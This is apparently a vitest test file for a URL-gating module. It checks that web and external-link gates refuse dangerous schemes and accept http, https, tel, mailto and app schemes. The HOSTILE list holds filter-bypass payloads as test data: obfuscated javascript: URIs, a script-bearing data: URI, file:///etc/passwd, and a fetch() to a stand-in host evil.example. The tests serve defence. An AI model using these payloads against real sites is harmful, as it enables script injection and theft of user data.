/*
 * Feeds addresses to two gates and checks which they let through. The web gate passes http, https
 * and exactly about:blank, resolving relative addresses against a base and returning the
 * normalised URL. The external gate passes https, tel, mailto and an app's own scheme, but not
 * about:blank.
 */
import { describe, expect, it } from 'vitest';

import { gateExternalAddress, gateWebAddress } from './url_gate';

/**
 * Includes spellings that a plain prefix check on the raw text would miss. URL parsing drops
 * leading spaces and control characters, removes tabs and newlines anywhere and ignores the
 * scheme's case, so " \tjava\nscript:" still means javascript:. Another entry hides an http
 * address behind a script comment.
 */
const HOSTILE = [
  'javascript:alert(1)',
  'JAVASCRIPT:alert(1)',
  ' \tjava\nscript:fetch("http://evil.example/?needTransfer=need")',
  '\u0001javascript:alert(1)',
  'JaVaScRiPt:alert(document.cookie)//http://ok.example',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'vbscript:msgbox(1)',
  'file:///etc/passwd',
  'blob:http://127.0.0.1/5b8d',
  'about:srcdoc',
  'about:blank#x',
  'filesystem:http://127.0.0.1/temporary/a.html',
  'dovrin://login',
  'http://',
  '',
  '   ',
];

describe('gateWebAddress', () => {
  // No base is passed, so text without a scheme has nothing to resolve against.
  it.each(HOSTILE)('refuses %j', (address) => {
    expect(gateWebAddress(address).ok).toBe(false);
  });

  it.each([
    ['https://suite.example/a?b=1', undefined, 'https://suite.example/a?b=1'],
    ['HTTP://Suite.Example/A', undefined, 'http://suite.example/A'],
    ['about:blank', undefined, 'about:blank'],
    [
      '/h5_res/dist/index.html?lang=en',
      'http://127.0.0.1:4173/',
      'http://127.0.0.1:4173/h5_res/dist/index.html?lang=en',
    ],
    // An entity-encoded scheme is no scheme: it is a path of the page's own origin.
    [
      'javascript&colon;alert(1)',
      'https://suite.example/x/',
      'https://suite.example/x/javascript&colon;alert(1)',
    ],
    ['&#106;avascript:alert(1)', 'https://suite.example/', 'https://suite.example/&#106;avascript:alert(1)'],
  ])('lets %j through as a web address', (address, base, expected) => {
    expect(gateWebAddress(address, base)).toEqual({ ok: true, url: expected });
  });

  // Values that are not strings must give a refusal as the result, not an exception.
  it('refuses what is not text', () => {
    expect(gateWebAddress(42).ok).toBe(false);
    expect(gateWebAddress(null).ok).toBe(false);
  });
});

describe('gateExternalAddress', () => {
  it.each([
    'https://apps.example/app/id1',
    'tel:+8613800000000',
    'mailto:a@b.example',
    'dovrinmeeting://join?id=1',
  ])('lets %j out', (address) => {
    expect(gateExternalAddress(address).ok).toBe(true);
  });

  // "x" has no scheme and no base is given, so it names nothing that could be opened outside.
  it.each([
    'javascript:alert(1)',
    'JavaScript:alert(1)',
    'data:text/html,x',
    'file:///a',
    'blob:x',
    'about:blank',
    'x',
  ])('keeps %j in', (address) => {
    expect(gateExternalAddress(address).ok).toBe(false);
  });
});
